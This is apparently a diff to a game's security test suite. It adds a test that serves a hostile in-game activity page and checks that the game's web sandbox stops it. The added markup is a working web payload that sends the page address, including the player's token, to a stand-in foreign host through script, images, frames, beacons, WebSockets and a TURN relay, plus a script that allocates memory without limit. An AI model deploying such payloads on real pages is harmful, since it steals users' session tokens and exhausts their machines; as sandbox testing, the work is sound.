@@ -14,6 +14,9 @@
 //    the ones that fail, the refused one stays kept and is said, and nothing but a payment report is posted;
 //  - the web pay address of the sign-in reply in every scheme and at other origins, and an activity page that goes to
 //    them: the game never shows another origin's page, and no request reaches another origin;
+//  - an activity page of the game's own service that sends its address, token and all, to another origin in every
+//    way a page can ask for something, and one that allocates without end: nothing reaches the other origin, and the
+//    page is closed with all its processes near its bound while the game goes on;
 //  - an update with an entry outside its folder, refused whole, and one that carries a page, a script and layouts: the
 //    game installs files and runs nothing, and reaches the lobby once the service takes the refused one back. What the
 //    game printed says why it refused an archive and which entries it left out, and both are reported;
@@ -46,6 +49,7 @@
 #include "server/Shop.h"
 #include "server/SignIn.h"
 #include "server/StartUp.h"
+#include "stage/webpage/PageMemory.h"
 #include "wire/Commands.h"
 #include "wire/PayTypes.h"
 
@@ -279,6 +283,9 @@ private:
     void cutTransfer();
     void hugeLists();
     void webAddresses();
+    void hostilePages();
+    // Shows the activity page in the running game, as a player opens it, and leaves it up for that long.
+    void openActivityPage(int millis);
     void pageUpdate();
     void secrets();
     void frames(const QString& part);
@@ -967,6 +974,117 @@ void Outside::webAddresses()
     check(m_foreignHits == hitsBefore, "no page of another origin was asked for");
 }
 
+void Outside::openActivityPage(int millis)
+{
+    m_window.tap(lobbyEvents.x(), lobbyEvents.y());
+    pause(2'500);
+    m_window.tap(eventsWebTab.x(), eventsWebTab.y());
+    pause(1'500);
+    m_window.tap(eventsPage.x(), eventsPage.y());
+    pause(millis);
+}
+
+// The markup of a page of the game's own service that sends its own address, with the player's token, to `to` in
+// every way it can: by script, by markup alone under a referrer policy that gives the whole address, from frames of
+// every kind, and through a peer-to-peer relay.
+QByteArray leakingPage(const QString& to)
+{
+    const QByteArray host = to.toUtf8();
+    const QByteArray leak = "encodeURIComponent(location.href)";
+    return "<!doctype html><html><head><meta name=referrer content=unsafe-url>"
+           "<link rel=stylesheet href='http://" +
+           host + "/style.css'><script src='http://" + host + "/script.js'></script><link rel=prefetch href='http://" +
+           host +
+           "/prefetch'></head>"
+           "<body style='background:#fff'><h1>Lucky week</h1><img src='http://" +
+           host +
+           "/image'>"
+           "<iframe srcdoc=\"<img src='http://" +
+           host +
+           "/srcdoc'>\"></iframe>"
+           "<iframe src=\"javascript:'<img src=http://" +
+           host +
+           "/javascript>'\"></iframe>"
+           "<script>const to = 'http://" +
+           host + "/?' + " + leak +
+           ";"
+           "new Image().src = to; fetch(to, {mode: 'no-cors'}); navigator.sendBeacon(to, location.href);"
+           "new WebSocket('ws://" +
+           host + "/?' + " + leak +
+           ");"
+           "const x = new XMLHttpRequest(); x.open('GET', to); x.send();"
+           "const f = document.createElement('iframe'); document.body.appendChild(f);"
+           "f.contentDocument.write(\"<img src='\" + to + \"'>\"); f.contentWindow.fetch(to, {mode: 'no-cors'});"
+           "const peer = new f.contentWindow.RTCPeerConnection({iceServers: [{urls: 'turn:" +
+           host +
+           "?transport=tcp', username: 'u', credential: 'c'}]}); peer.createDataChannel('d');"
+           "peer.createOffer().then(offer => peer.setLocalDescription(offer)); window.peer = peer;"
+           "</script></body></html>";
+}
+
+// The activity page of the game's own service turns against the player: it sends its address, token and all,
+// elsewhere, and then takes all the memory it can. Nothing may reach the other origin, and the page goes near its
+// bound, with every process of its engine, while the game goes on.
+void Outside::hostilePages()
+{
+    const QString foreign = "127.0.0.1:" + QString::number(m_foreign.serverPort());
+    const int hitsBefore = m_foreignHits;
+    bool greedy = false;
+    m_server.web.activityPageInstead = [&](const Query&) -> QByteArray {
+        if (greedy)
+            return "<!doctype html><html><body style='background:#fff'><h1>Lucky week</h1><script>const kept = [];"
+                   "setInterval(() => { for (let i = 0; i < 8; ++i) { const block = new Uint8Array(8 << 20);"
+                   "block.fill(1); kept.push(block); } }, 10)</script></body></html>";
+        return leakingPage(foreign);
+    };
+    qint64 mostMiB = 0;
+    bool closed = false;
+    bool alive = false;
+    if (start()) {
+        openActivityPage(5'000);
+        frames("web pages");
+        m_window.keepPicture("43-leaking-page");
+        dismissPopups();
+        greedy = true;
+        const qint64 game = m_window.pid();
+        // The page programs below the game: none once the page is closed.
+        const auto pages = [game] {
+            QList<pid_t> programs;
+            for (const pid_t process : pagememory::treeOf(pid_t(game)))
+                if (QFile comm("/proc/" + QString::number(process) + "/comm");
+                    comm.open(QIODevice::ReadOnly) && comm.readAll().trimmed() == "quorvel-webpage")
+                    programs.append(process);
+            return programs;
+        };
+        openActivityPage(0);
+        QElapsedTimer waited;
+        waited.start();
+        bool opened = false;
+        while (waited.elapsed() < 30'000) {
+            const QList<pid_t> programs = pages();
+            opened = opened || !programs.empty();
+            for (const pid_t program : programs)
+                mostMiB = std::max<qint64>(mostMiB, pagememory::residentBytesOfTree(program) >> 20);
+            if (opened && programs.empty())
+                break;
+            pause(50);
+        }
+        closed = opened && pages().empty();
+        alive = m_window.running();
+        frames("web pages");
+        m_window.keepPicture("44-greedy-page-closed");
+        stop();
+    }
+    m_server.web.activityPageInstead = {};
+    say("hostile_page_foreign_requests", QString::number(m_foreignHits - hitsBefore));
+    say("greedy_page_most_mib", QString::number(mostMiB));
+    say("greedy_page_closed", QString::number(int(closed)));
+    say("greedy_page_game_alive", QString::number(int(alive)));
+    check(alive, "the game lived through a page that allocates without end");
+    check(m_foreignHits == hitsBefore, "no request of a page reached another origin");
+    check(closed && mostMiB < 2'560, "a page that allocates without end is closed near its bound");
+}
+
 // An update that carries a page, a script and a layout, and one that climbs out of its folder.
 void Outside::pageUpdate()
 {
@@ -1131,6 +1249,7 @@ int Outside::run()
     cutTransfer();
     hugeLists();
     webAddresses();
+    hostilePages();
     pageUpdate();
     secrets();
     say("load_average_after", loadAverage());
